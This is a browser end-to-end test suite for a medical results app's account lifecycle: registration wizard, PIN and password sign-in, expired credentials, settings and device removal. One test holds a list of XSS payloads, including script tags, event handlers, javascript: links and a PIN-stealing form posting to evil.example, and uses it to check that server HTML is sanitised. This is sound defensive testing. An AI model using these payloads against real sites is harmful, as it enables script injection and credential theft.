/*
 * Drives the client in a browser through the life of an account: registering a device, signing in
 * by password or PIN, passing the screens that can come before the results, changing settings and
 * removing the device. A test usually seeds the device store, opens the client, works through the
 * screens, and then compares what is shown with the stored entries and with the requests that
 * `lab` recorded. Seeding and route overrides come before `open()`, so they are in place when the
 * client loads. Server state carries over between sign-ins inside a test, which is why several
 * tests sign out and in again to see the next step.
 */
import assert from 'node:assert/strict';
import { appTest, doctorDevice, raise, topScreen, waitForScreen } from './support/app.mjs';
import { registeredUser } from './support/devices.mjs';
import { button, field, finishWizard, logins, signIn, store, typeInto } from './support/signin.mjs';

/**
 * Reads the request log afresh on each call and keeps its order, so `const [x] = await calls(...)`
 * takes the first match. A length of 0 only says that nothing had been sent by that moment.
 */
const calls = async (lab, method) => (await lab.requests()).filter((r) => r.query.method === method);

/** From the sign-in screen: "Request Password", the two fields, "Request". */
async function requestPassword(page, email, username) {
  await waitForScreen(page, 'LoginPage');
  await button(page, 'Request Password').click();
  await waitForScreen(page, 'RequestPasswordPage');
  await field(page, 'email').fill(email);
  await field(page, 'username').fill(username);
  // Returns straight after the click. The outcome appears as a toast, which the caller has to wait
  // for.
  await button(page, 'Request').click();
}

/** Signs out as the root does on "show-login", and waits for the sign-in screen of the restarted client. */
async function signOut(page) {
  await raise(page, 'slogin', 'show-login');
  // The URL is awaited before the screen, so that the next wait looks at the restarted client and
  // not at the document being left.
  await page.waitForURL(/index\.html\?l=1&native=1$/);
  await waitForScreen(page, 'LoginPage');
}

// Nothing is seeded here, so the device knows no user and the sign-in leads to the wizard. The
// later assertions check that the choices made in the wizard reach both the RegisterDevice request
// and the store.
appTest('a first sign-in runs through the wizard and ends on the results', async ({ open, page, lab }) => {
  await open();
  await signIn(page, 'jfernandes');
  await waitForScreen(page, 'SetupWizardPage');
  await page.locator('.wizard-step', { hasText: 'Step 1 of 4' }).waitFor();
  await page.locator('#slide1', { hasText: 'Terms and Conditions of Use' }).waitFor();
  // `colors` is not a CSS property, so the browser ignores the declaration although the attribute
  // is still there. Where the terms keep their colours, the same attribute starts with `color:`.
  assert.match(await page.locator('#slide1 h3').first().getAttribute('style'), /^colors:/, 'the page\'s own colours are switched off');
  const next = page.locator('[data-role="next"]');
  await next.click();
  await page.locator('.wizard-step', { hasText: 'Step 2 of 4' }).waitFor();
  await page.getByText('Days for "New Results":').waitFor();
  await page.getByText('You already have a Pin Code set.').waitFor();
  await button(page, 'Change Pin').click();
  // Five digits must bring up the message; the sixth, in 246813, must clear it.
  await page.locator('ion-input[name="pin"] input').fill('24681');
  await page.getByText('PIN must be minimum 6 numeric characters').waitFor();
  await page.locator('ion-input[name="pin"] input').fill('246813');
  await page.getByText('PIN must be minimum 6 numeric characters').waitFor({ state: 'hidden' });
  await next.click();
  await page.locator('#slide4 img[src="SetupWizard/Images/PushAccessChrome.PNG"]').waitFor();
  // `allTextContents` does not wait for matches, so the image is awaited first to let the step
  // render. The rows are compared in order.
  const rows = await page.locator('[data-slide="2"] ion-checkbox').allTextContents();
  assert.deepEqual(rows.map((r) => r.trim()), ['Dr José Fernandes - FERJ (English)', "Dr Siobhán O'Brien - OBRS (English)", 'Dr Thandiwe Mokoena - MOKT (English)']);
  // The first click toggles the ALL row and the second toggles it back. The providers must all be
  // selected afterwards, since the request below is expected to carry 1001,1002,1003.
  await page.locator('[data-row="ALL"]').click();
  await page.locator('[data-row="ALL"]').click();
  await next.click();
  await page.locator('.wizard-step', { hasText: 'Step 4 of 4' }).waitFor();
  assert.equal(await next.textContent(), 'Finish');
  await next.click();
  await waitForScreen(page, 'PatientsPage');
  await page.locator('ion-toast', { hasText: 'Your device has been registered.' }).waitFor();

  const [reg] = await calls(lab, 'RegisterDevice');
  assert.deepEqual(reg.keys, ['credentials', 'DeviceInfo']);
  // Comparing the key list as an array fixes the order of the members as well as their names.
  assert.deepEqual(Object.keys(reg.json.DeviceInfo), [
    'Browser', 'BrowserVersion', 'AppVersion', 'Device', 'DisplayProviders', 'OS', 'OSVersion', 'PinCode', 'SetPin', 'NativeApp', 'AppName', 'UseFingerprintLogin',
  ]);
  // The five values that depend on the browser and machine are blanked on both sides. Their
  // presence is already proved by the key list above, because the overrides would add a missing
  // key here. The comparison is strict about types: SetPin is a boolean, while NativeApp is the
  // string '0'.
  assert.deepEqual(
    { ...reg.json.DeviceInfo, Browser: undefined, BrowserVersion: undefined, OS: undefined, OSVersion: undefined, Device: undefined },
    { Browser: undefined, BrowserVersion: undefined, AppVersion: '1.0.7', Device: undefined, DisplayProviders: '1001,1002,1003', OS: undefined, OSVersion: undefined, PinCode: '246813', SetPin: true, NativeApp: '0', AppName: 'Orvane Pro', UseFingerprintLogin: false },
  );
  const s = await store(page);
  assert.equal(s.CurUser, 'FERJ');
  assert.equal(s.UserList, 'FERJ');
  assert.match(s.FERJ_UDID, /^UDID-/);
  assert.equal(s.FERJ_UserName, 'jfernandes');
  // Follows from the PIN set in step 2 of the wizard.
  assert.equal(s.FERJ_UsePin, '1');
  assert.equal(s.FERJ_UseFingerPrint, '0');
  assert.equal(s.FERJ_FingerPrintToken, undefined, 'the token is never kept in the plain store');
  const [auth] = await calls(lab, 'AuthenticateUser');
  assert.deepEqual(Object.keys(auth.json.credentials), ['Username', 'Password', 'DeviceUUID', 'DeviceUDID', 'AppVersion']);
  // The device had no UDID yet at this sign-in. A UDID is stored only after registration, and a
  // registered device sends it, as the PIN test shows.
  assert.equal(auth.json.credentials.DeviceUDID, null);
});

// Covers several users in one store: entries are prefixed with the user's code, UserList holds the
// codes separated by commas with the newcomer last, and CurUser names the one signed in.
appTest('a second user registers on the same device and the first stays as it was', async ({ seedDevice, open, page }) => {
  const first = doctorDevice();
  await seedDevice(first);
  await open();
  await signIn(page, 'staidans');
  await finishWizard(page);
  await waitForScreen(page, 'PatientsPage');
  const s = await store(page);
  assert.equal(s.UserList, 'FERJ,STAH');
  assert.equal(s.CurUser, 'STAH');
  assert.equal(s.STAH_UserType, 'Hospital');
  assert.equal(s.STAH_ReportProvider, '2001');
  // Only the FERJ_ entries must be unchanged; CurUser and UserList are meant to change with the
  // second registration. The key is passed as the message, so a failure names the entry that
  // differs.
  for (const [k, v] of Object.entries(first)) if (k.startsWith('FERJ_')) assert.equal(s[k], v, k);

  // Back on the sign-in screen the first user is found again by name, whatever the letter case.
  await signOut(page);
  await button(page, 'Login with Password').click();
  await typeInto(page, 'username', 'JFERNANDES');
  await field(page, 'password').fill(logins.jfernandes.password);
  await page.keyboard.press('Enter');
  // Reaching the results directly shows that the name was matched to the stored user. A user
  // unknown to the device would get the wizard instead.
  await waitForScreen(page, 'PatientsPage');
  assert.equal((await store(page)).CurUser, 'FERJ');
});

appTest('a user with a PIN signs in with it by the Enter key', async ({ seedDevice, open, page, lab }) => {
  await seedDevice(doctorDevice({ FERJ_UsePin: '1', FERJ_ColorTheme: 'dark-theme' }));
  await open();
  await waitForScreen(page, 'LoginPage');
  // The stored theme of the remembered user already applies on the sign-in screen, before anyone
  // has signed in.
  assert.equal(await page.locator('.logo img').getAttribute('src'), 'assets/img/dark/logo.png');
  assert.equal(await field(page, 'username').inputValue(), 'jfernandes');
  await button(page, 'Login with Password').waitFor();
  // `count()` does not wait, so the password button is awaited first; otherwise a count of 0 could
  // merely mean that the screen had not rendered.
  assert.equal(await button(page, 'Biometric Authentication Login').count(), 0, 'never offered in a browser');
  // Enter is pressed before a PIN is typed and must not send a sign-in. The check below takes the
  // first AuthenticateUser call, so an early request without the PIN would make it fail.
  await page.keyboard.press('Enter');
  await field(page, 'pin').fill(logins.jfernandes.pin);
  await field(page, 'pin').press('Enter');
  await waitForScreen(page, 'PatientsPage');
  const [auth] = await calls(lab, 'AuthenticateUser');
  // With a PIN the credentials carry PinCode and have no Password member at all, and DeviceUDID is
  // the one stored on the device.
  assert.deepEqual(auth.json.credentials, { Username: 'jfernandes', PinCode: logins.jfernandes.pin, DeviceUUID: null, DeviceUDID: 'UDID-TEST-1', AppVersion: '1.0.7' });
  // The storage is copied into a plain object because `evaluate` can only hand back serialisable
  // data.
  const session = await page.evaluate(() => Object.fromEntries(Object.entries(sessionStorage)));
  assert.equal(session.DisplayProviders, '1001,1002,1003');
  assert.equal(session.FollowUp, '0');
});

// The seeded UDID makes the server report the device as removed. The user's entries then go, but
// not all in the same way: CurUser is deleted, UserList stays as an empty string, and the colour
// theme is kept. With the user forgotten, the same login next leads to the wizard.
appTest('a removed device deletes the user\'s entries, signs out, and the wizard follows', async ({ seedDevice, open, page }) => {
  await seedDevice(doctorDevice({ FERJ_UDID: 'UDID-REMOVED-1' }));
  await open();
  await signIn(page, 'jfernandes');
  await page.waitForURL(/index\.html\?l=1&native=1$/);
  await waitForScreen(page, 'LoginPage');
  const s = await store(page);
  assert.equal(s.FERJ_UserName, undefined);
  assert.equal(s.CurUser, undefined);
  assert.equal(s.UserList, '');
  assert.equal(s.FERJ_ColorTheme, 'light-theme', 'the theme stays on the device');
  await signIn(page, 'jfernandes');
  await waitForScreen(page, 'SetupWizardPage');
});

// The flag arrives as text, and the string 'false' is truthy in JavaScript. A plain truth test in
// the client would wipe the user here.
appTest('a "DeviceRemoved" of "false" leaves the user registered on the device', async ({ seedDevice, open, page }) => {
  await seedDevice(doctorDevice());
  await page.route(/method=AuthenticateUser/, async (route) => {
    const reply = await route.fetch();
    const json = await reply.json();
    json.AuthenticateUserResult.DeviceRemoved = 'false';
    // Passing the fetched reply along with `json` keeps its status and headers and replaces only
    // the body.
    await route.fulfill({ response: reply, json });
  });
  await open();
  await signIn(page, 'jfernandes');
  await waitForScreen(page, 'PatientsPage');
  const s = await store(page);
  assert.equal(s.CurUser, 'FERJ');
  assert.equal(s.FERJ_UserName, 'jfernandes');
  assert.equal(s.UserList, 'FERJ');
});

appTest('a result of "false" or "0" is a failure: the password is not sent and the device stays registered', async ({ seedDevice, open, page, lab }) => {
  await seedDevice(doctorDevice());
  // Replaces one top-level member of a real reply. The pattern is anchored at its end, so the
  // method name must close the URL.
  const answer = (method, member, value) =>
    page.route(new RegExp(`method=${method}$`), async (route) => {
      // The request still reaches the server before its answer is altered, so it appears in the
      // log; the count of one DeregisterDevice call below relies on that.
      const reply = await route.fetch();
      await route.fulfill({ response: reply, json: { ...(await reply.json()), [member]: value } });
    });
  // The spaces around the word are deliberate input: the client must trim the text before judging
  // it. Both ' false ' and '0' are non-empty strings and so truthy.
  await answer('RequestPassword', 'RequestPasswordResult', ' false ');
  await answer('DeregisterDevice', 'DeregisterDeviceResult', '0');
  await open();
  await requestPassword(page, 'admin@karoo-oh.co.za', 'karoo');
  await page.locator('ion-toast', { hasText: 'Your password was not sent' }).waitFor();
  await page.locator('nav-back-button .nav-back').click();

  await signIn(page, 'jfernandes');
  await waitForScreen(page, 'PatientsPage');
  await page.locator('#loggedInMenu ion-item', { hasText: 'Settings' }).click();
  await waitForScreen(page, 'SettingsPage');
  await button(page, 'Remove Device').click();
  await page.locator('ion-alert button', { hasText: 'Yes' }).click();
  await page.waitForFunction(() => document.querySelectorAll('ion-alert').length === 0);
  assert.equal((await calls(lab, 'DeregisterDevice')).length, 1);
  // Something that must not happen cannot be awaited, so a fixed pause gives a wrong sign-out or
  // toast time to show before the checks.
  await page.waitForTimeout(500);
  assert.equal(await topScreen(page), 'SettingsPage');
  assert.equal(await page.locator('ion-toast', { hasText: 'Successfully De-registered' }).count(), 0);
  const s = await store(page);
  assert.deepEqual([s.CurUser, s.FERJ_UserName, s.UserList], ['FERJ', 'jfernandes', 'FERJ']);
});

// Three sign-ins of one user show how the server's state moves on. Accepting the terms brings the
// lab alerts next time, "Read Later" leaves them pending so that they return, and "Accept"
// acknowledges them with a request.
appTest('new terms, then lab alerts on the next sign-in, then the results', async ({ seedDevice, open, page, lab, accessibilityChecked }) => {
  await seedDevice(registeredUser('MOKT', 'tmokoena', 'Dr Thandiwe Mokoena', { MOKT_ReportProvider: '1003' }));
  await open();
  await signIn(page, 'tmokoena');
  await waitForScreen(page, 'NewTermsPage');
  await page.getByText('Accept T & C').waitFor();
  await page.locator('#slide1', { hasText: 'Privacy Policy' }).waitFor();
  assert.match(await page.locator('#slide1 h3').first().getAttribute('style'), /^color:/, 'the terms keep their colours here');
  // Their colours must read in the Dark theme too.
  await accessibilityChecked();
  await button(page, 'Accept').click();
  await waitForScreen(page, 'PatientsPage');
  assert.deepEqual((await calls(lab, 'AcceptTermsAndConditions')).map((r) => r.json), [{ credentials: {} }]);

  await signOut(page);
  await signIn(page, 'tmokoena');
  await waitForScreen(page, 'LabAlertsPage');
  const blocks = page.locator('.lab-alert');
  assert.equal(await blocks.count(), 3);
  assert.match(await blocks.nth(0).textContent(), /^Festive season hours:/);
  // The replacement turns "color" into "colors" wherever it stands, so "colorectal" becomes
  // "colorsectal". The same substitution disables inline colours by turning `color:` into
  // `colors:`.
  assert.match(await blocks.nth(1).textContent(), /colorsectal cancer/, 'every "color" is replaced, inside words too');
  await button(page, 'Read Later').click();
  await waitForScreen(page, 'PatientsPage');
  // Putting the alerts off must send nothing, which is why they appear again at the next sign-in.
  assert.equal((await calls(lab, 'UpdateLabAlerts')).length, 0);

  await signOut(page);
  await signIn(page, 'tmokoena');
  await waitForScreen(page, 'LabAlertsPage');
  await button(page, 'Accept').click();
  await waitForScreen(page, 'PatientsPage');
  assert.deepEqual((await calls(lab, 'UpdateLabAlerts')).map((r) => r.json), [{ credentials: {} }]);
});

// Signing in with an expired PIN still works, but the password screen and then the PIN screen
// stand before the results, in that order.
appTest('an expired password and PIN are renewed before the results', async ({ seedDevice, open, page, lab }) => {
  await seedDevice(registeredUser('VDMA', 'avdmerwe', 'Dr Anri van der Merwe', { VDMA_ReportProvider: '1004', VDMA_UsePin: '1' }));
  await open();
  await waitForScreen(page, 'LoginPage');
  await field(page, 'pin').fill(logins.avdmerwe.pin);
  await button(page, 'Login').click();
  await waitForScreen(page, 'PasswordExpiredPage');
  const update = button(page, 'Update Password');
  // Typing key by key raises an input event per character, which the limit on validation requests
  // at the end depends on. A single `fill` would not exercise it.
  await field(page, 'new-password').pressSequentially('Merwe-2027x', { delay: 20 });
  await page.locator('[data-rule="PassLength"] ion-icon').waitFor();
  // The length tick is awaited first, so a missing username tick means that the rule failed and
  // not that no check had run yet.
  assert.equal(await page.locator('[data-rule="PassUsername"] ion-icon').count(), 0, 'the name is part of the password');
  await field(page, 'new-password').fill('');
  await field(page, 'new-password').pressSequentially('Pathology-2027', { delay: 20 });
  await page.locator('[data-rule="PassUsername"] ion-icon').waitFor();
  assert.equal(await page.locator('ion-icon.tick').count(), 4);
  // Differs from the new password in the last digit only, 2028 against 2027, so the mismatch
  // message must appear and the button must stay disabled.
  await field(page, 'confirm-password').fill('Pathology-2028');
  await page.getByText('*Does not match').waitFor();
  assert.equal(await update.getAttribute('aria-disabled'), 'true');
  await field(page, 'confirm-password').fill('Pathology-2027');
  await page.waitForFunction(() => !document.querySelector('ion-button[disabled]'));
  await update.click();
  await page.locator('ion-alert', { hasText: 'Password updated successfully' }).waitFor();
  await page.locator('ion-alert button', { hasText: 'OK' }).click();

  await waitForScreen(page, 'PinCodeExpiredPage');
  await page.getByText('*Required').waitFor();
  // Five digits keep the button disabled and six enable it, the same minimum as in the wizard.
  await field(page, 'new-pin').fill('86421');
  assert.equal(await button(page, 'Update Pin').getAttribute('aria-disabled'), 'true');
  await field(page, 'new-pin').fill('864213');
  await button(page, 'Update Pin').click();
  await page.locator('ion-alert', { hasText: 'Pin updated successfully' }).waitFor();
  await page.locator('ion-alert button', { hasText: 'OK' }).click();
  await waitForScreen(page, 'PatientsPage');

  const checks = await calls(lab, 'ValidateNewPassword');
  // The two passwords come to 11 and 14 typed characters. A check per key would make 25 requests,
  // so a limit of 3 proves that the client waits for a pause.
  assert.ok(checks.length <= 3, `one check per pause in typing, not per key (${checks.length})`);
  assert.deepEqual((await calls(lab, 'ChangePassword')).map((r) => r.json), [{ credentials: {}, NewPassword: 'Pathology-2027' }]);
  assert.deepEqual((await calls(lab, 'ChangePin')).map((r) => r.json), [{ credentials: {}, NewPin: '864213' }]);
  assert.equal((await store(page)).VDMA_UsePin, '1');
});

/** Markup that must never run: each payload sets window.__xss or opens a dialog if it does. */
const PAYLOADS = [
  '<p style="color:#b03a2e">Styled <b>text</b> stays.</p>',
  '<img src="data:," alt="" onerror="window.__xss=\'img\'">',
  '<script>window.__xss="script"</script>',
  '<a id="jslink" href="javascript:window.__xss=\'link\'">Open</a>',
  '<div onmouseover="window.__xss=\'hover\'">Hover me</div>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"></animate></svg>',
  '<form action="https://evil.example/steal"><input name="pin" placeholder="PIN"><select><option>1</option></select><textarea></textarea><button>Send PIN</button></form>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Covering layer</div>',
  '<div style="POSITION: -webkit-sticky; position: sticky; top: 0">Stuck header</div>',
  '<link rel="stylesheet" href="https://evil.example/x.css"><style>@import url("https://evil.example/y.css");</style>',
];

/**
 * Looks for signs that markup ran and for remains that could still act. The selector is used both
 * alone and as a prefix for its descendants, so it must be a single selector: in a comma-separated
 * list, only the last part would have its descendants searched.
 */
async function assertNothingRan(page, selector) {
  // Leaves time for handlers that fire late, such as an image error, before the marker is read.
  await page.waitForTimeout(300);
  assert.equal(await page.evaluate(() => window.__xss), undefined);
  const leftovers = await page.evaluate((sel) => {
    const found = [];
    for (const el of document.querySelectorAll(`${sel}, ${sel} *`)) {
      if (['SCRIPT', 'IFRAME', 'STYLE', 'LINK', 'FORM', 'INPUT', 'BUTTON', 'SELECT', 'TEXTAREA'].includes(el.tagName)) found.push(el.tagName);
      // The computed style is read instead of the attribute, so the spelling or letter case of the
      // inline declaration makes no difference.
      if (['fixed', 'sticky'].includes(getComputedStyle(el).position)) found.push(`${el.tagName} ${getComputedStyle(el).position}`);
      for (const a of el.attributes) {
        if (/^on/i.test(a.name) || /^\s*javascript:/i.test(a.value)) found.push(`${el.tagName} ${a.name}`);
      }
    }
    return found;
  }, selector);
  // The findings are returned as strings such as "DIV onmouseover", so a failure shows what was
  // left over.
  assert.deepEqual(leftovers, []);
}

// Feeds the same payloads through both places that show server HTML, the terms and the lab alerts.
// Harmless styling must survive while the rest loses its effect.
appTest('terms and lab-alert HTML with script, handlers, forms, fixed layers and remote styles is shown inert', async ({ seedDevice, open, page, context }) => {
  const remote = [];
  // Records and blocks what the payloads try to load from outside. The list is checked at the very
  // end, so it covers both screens.
  await context.route('https://evil.example/**', (route) => {
    remote.push(route.request().url());
    return route.abort();
  });
  await page.route('**/orvane/SetupWizard/TermsConditions.htm', (route) => route.fulfill({ contentType: 'text/html', body: PAYLOADS.join('\n') }));
  await page.route('**/ws.php?ws=SecurityService&method=AuthenticateUser', async (route) => {
    const response = await route.fetch();
    const json = await response.json();
    // A reply without a result is passed on as it came. Otherwise each payload becomes an alert of
    // its own, which the block count below relies on.
    if (json.AuthenticateUserResult) json.AuthenticateUserResult.LabAlerts = { LabAlertsItem: PAYLOADS };
    await route.fulfill({ response, json });
  });
  await seedDevice(registeredUser('MOKT', 'tmokoena', 'Dr Thandiwe Mokoena', { MOKT_ReportProvider: '1003' }));
  await open();
  await signIn(page, 'tmokoena');
  await waitForScreen(page, 'NewTermsPage');
  await page.getByText('Styled text stays.').waitFor();
  assert.equal(await page.locator('#slide1 p').first().getAttribute('style'), 'color:#b03a2e');
  // The hover and the click provoke the payloads that need a user's action; without them, an
  // intact handler would stay silent.
  await page.getByText('Hover me').hover();
  await page.locator('#slide1 #jslink').click();
  await assertNothingRan(page, '#slide1');
  await button(page, 'Accept').click();
  await waitForScreen(page, 'PatientsPage');

  await signOut(page);
  await signIn(page, 'tmokoena');
  await waitForScreen(page, 'LabAlertsPage');
  assert.equal(await page.locator('.lab-alert').count(), PAYLOADS.length);
  await page.locator('.lab-alert', { hasText: 'Hover me' }).hover();
  await page.locator('.lab-alert #jslink').click();
  await assertNothingRan(page, '.lab-alert');
  await page.getByText('Covering layer').first().waitFor();
  // Playwright clicks only when the target itself would receive the event, so this also shows that
  // the covering layer no longer lies over the page.
  await button(page, 'Read Later').click();
  await waitForScreen(page, 'PatientsPage');
  assert.deepEqual(remote, [], 'nothing was fetched for the pages');
}, {
  // The policy reports the handlers in the markup as the sanitiser parses it; none of them runs.
  allowPolicy: ['script-src-attr'],
  allowConsole: [/^Executing inline event handler violates/],
});

/**
 * Signs in on the server before opening, so the client starts on the results without showing the
 * sign-in screen. The device must be seeded with the same user, jfernandes, whose entries carry
 * the prefix FERJ.
 */
async function openSettings(page, open, seedDevice, signInServer, device) {
  await seedDevice(device);
  await signInServer('jfernandes');
  await open();
  await waitForScreen(page, 'PatientsPage');
  await page.locator('#loggedInMenu ion-item', { hasText: 'Settings' }).click();
  await waitForScreen(page, 'SettingsPage');
}

appTest('"Apply Changes" re-registers, applies the theme and the menu mode, writes the session and pops', async ({ seedDevice, signInServer, open, page, lab }) => {
  await openSettings(page, open, seedDevice, signInServer, doctorDevice());
  // Records the starting state, so that the later checks prove a change and not a default.
  assert.equal(await page.locator('ion-split-pane').evaluate((el) => el.classList.contains('split-pane-visible')), true);
  assert.equal(await page.locator('app-root').evaluate((el) => el.classList.contains('light-theme')), true);
  const segment = (member, text) => page.locator(`ion-segment[data-member="${member}"] ion-segment-button`, { hasText: text });
  await segment('strTheme', 'Dark Theme').click();
  // Choosing "Yes" here takes the split pane away: the store then holds '0' for SplitScreenMenu
  // and the visible class disappears.
  await segment('strShowSplitScreen', 'Yes').click();
  await segment('strUnread', 'Un-read Only').click();
  // Unticks the second of the three providers, so 1001,1002,1003 becomes 1001,1003 in the store,
  // the request and the session.
  await page.locator('ion-checkbox', { hasText: 'OBRS' }).click();
  await button(page, 'Apply Changes').click();
  await waitForScreen(page, 'PatientsPage');
  assert.equal(await topScreen(page), 'PatientsPage');

  const root = await page.locator('app-root').evaluate((el) => [...el.classList]);
  assert.ok(root.includes('dark-theme') && !root.includes('light-theme'), root.join(' '));
  await page.waitForFunction(() => !document.querySelector('ion-split-pane').classList.contains('split-pane-visible'));
  const s = await store(page);
  assert.deepEqual(
    [s.FERJ_ColorTheme, s.FERJ_SplitScreenMenu, s.FERJ_ShowUnread, s.FERJ_DisplayProviders, s.FERJ_UseFingerPrint],
    ['dark-theme', '0', '1', '1001,1003', '0'],
  );
  const [reg] = await calls(lab, 'RegisterDevice');
  // Skips the first eight members, Browser to PinCode. After them a re-registration sends the
  // existing UDID where the first registration sends NativeApp.
  assert.deepEqual(Object.keys(reg.json.DeviceInfo).slice(8), ['SetPin', 'UDID', 'AppName', 'UseFingerprintLogin']);
  assert.equal(reg.json.DeviceInfo.UDID, 'UDID-TEST-1');
  assert.equal(reg.json.DeviceInfo.DisplayProviders, '1001,1003');
  // Takes the last matching session write, because earlier ones may hold the old settings. The
  // test on `r.json` skips requests that have no JSON body.
  const written = (await lab.requests()).filter((r) => r.path.endsWith('session.php') && r.json && r.json.CurUser === 'FERJ').at(-1);
  assert.equal(written.json.ShowUnread, '1');
  assert.equal(written.json.DisplayProviders, '1001,1003');
  const session = await page.evaluate(() => Object.fromEntries(Object.entries(sessionStorage)));
  assert.equal(session.ShowUnread, '1');
});

appTest('"Remove Device" asks first, then deregisters, wipes the user and signs out', async ({ seedDevice, signInServer, open, page, lab }) => {
  await openSettings(page, open, seedDevice, signInServer, doctorDevice({ FERJ_CumulativeGrid: '0' }));
  await button(page, 'Remove Device').click();
  await page.locator('ion-alert', { hasText: 'Are you sure you want to de-register?' }).waitFor();
  await page.locator('ion-alert button', { hasText: 'Cancel' }).click();
  // The cancelled alert must be gone before the button is pressed again, or the next locator could
  // find the old alert.
  await page.locator('ion-alert').waitFor({ state: 'detached' });
  assert.equal((await calls(lab, 'DeregisterDevice')).length, 0);

  await button(page, 'Remove Device').click();
  await page.locator('ion-alert button', { hasText: 'Yes' }).click();
  await page.waitForURL(/index\.html\?l=1&native=1$/);
  await waitForScreen(page, 'LoginPage');
  assert.deepEqual((await calls(lab, 'DeregisterDevice')).map((r) => r.json), [{ credentials: {}, UDID: 'UDID-TEST-1' }]);
  const s = await store(page);
  assert.equal(s.FERJ_UserName, undefined);
  assert.equal(s.FERJ_UDID, undefined);
  assert.equal(s.CurUser, undefined);
  assert.equal(s.UserList, '');
  // Display preferences outlive the removal, while the name, the UDID and the place in UserList do
  // not.
  assert.deepEqual([s.FERJ_ColorTheme, s.FERJ_CumulativeGrid], ['light-theme', '0']);
});

appTest('"Request Password" sends the two fields without credentials and reports the outcome', async ({ open, page, lab }) => {
  await open();
  await requestPassword(page, 'admin@karoo-oh.co.za', 'karoo');
  await page.locator('ion-toast', { hasText: 'Your password has been sent to admin@karoo-oh.co.za' }).waitFor();
  // Only the username is replaced. The form stays open after a success and keeps the e-mail, as
  // the second request body shows.
  await field(page, 'username').fill('staidans');
  await button(page, 'Request').click();
  await page.locator('ion-toast', { hasText: 'Your password was not sent' }).waitFor();
  const sent = await calls(lab, 'RequestPassword');
  assert.deepEqual(sent.map((r) => r.json), [
    { Email: 'admin@karoo-oh.co.za', Username: 'karoo', SmsNumber: '' },
    { Email: 'admin@karoo-oh.co.za', Username: 'staidans', SmsNumber: '' },
  ]);
  await page.locator('nav-back-button .nav-back').click();
  await waitForScreen(page, 'LoginPage');
});

appTest('"Change Password" opens as a modal that "Cancel" closes without a request', async ({ seedDevice, signInServer, open, page, lab }) => {
  await openSettings(page, open, seedDevice, signInServer, doctorDevice());
  await button(page, 'Change Password').click();
  // Lookups are scoped to the modal, since the settings screen remains beneath it.
  const modal = page.locator('ion-modal changepassword');
  await modal.getByText('minimum 8 characters').waitFor();
  await modal.locator('ion-input[name="new-password"] input').pressSequentially('Pathology-2027', { delay: 10 });
  // The index starts at 0, so this waits for the fourth tick. The password is then fully
  // acceptable, and "Cancel" must still send no ChangePassword request.
  await modal.locator('ion-icon.tick').nth(3).waitFor();
  await modal.locator('ion-button', { hasText: 'Cancel' }).click();
  await page.locator('ion-modal').waitFor({ state: 'detached' });
  assert.equal(await topScreen(page), 'SettingsPage');
  assert.equal((await calls(lab, 'ChangePassword')).length, 0);
});

appTest('the menu\'s "Terms and Privacy Policy" shows the terms with their own colours', async ({ seedDevice, signInServer, open, page }) => {
  await seedDevice(doctorDevice());
  await signInServer('jfernandes');
  await open();
  await waitForScreen(page, 'PatientsPage');
  await page.locator('#loggedInMenu ion-item', { hasText: 'Terms and Privacy Policy' }).click();
  await waitForScreen(page, 'TermsAndConditionsPage');
  await page.locator('#slide1', { hasText: 'Privacy Policy' }).waitFor();
  // Opened from the menu, the terms keep a valid `color:` declaration, unlike in the wizard, where
  // it is disabled.
  assert.match(await page.locator('#slide1 h3').first().getAttribute('style'), /^color:/);
  // Scoped to this screen, so a menu button elsewhere in the document is not counted.
  assert.equal(await page.locator('[data-screen="TermsAndConditionsPage"] ion-menu-button').count(), 1);
});
